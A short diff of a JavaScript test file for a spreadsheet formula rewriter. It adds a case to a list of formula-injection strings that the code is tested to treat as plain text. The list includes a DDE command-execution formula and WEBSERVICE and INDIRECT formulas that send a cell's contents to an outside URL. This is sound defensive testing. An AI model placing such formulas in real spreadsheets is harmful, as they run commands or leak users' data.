@@ -45,6 +45,7 @@ test.each([
   "=cmd|'/c calc'!A1",
   "='[so.xlsx]A'!A1",
   '=WEBSERVICE("https://example.com/"&B2)',
+  `=SUM(1;indirect("'https://example.com/"&B2&"'#A.A1"))`,
 ])("%s is text", (text) => expect(rewriteFormula(text, 0, () => null)).toBeNull());
 
 test("columns after Z", () => expect([cellRef(25, 0), cellRef(26, 1), cellRef(49, 2)]).toEqual(["Z1", "AA2", "AX3"]));
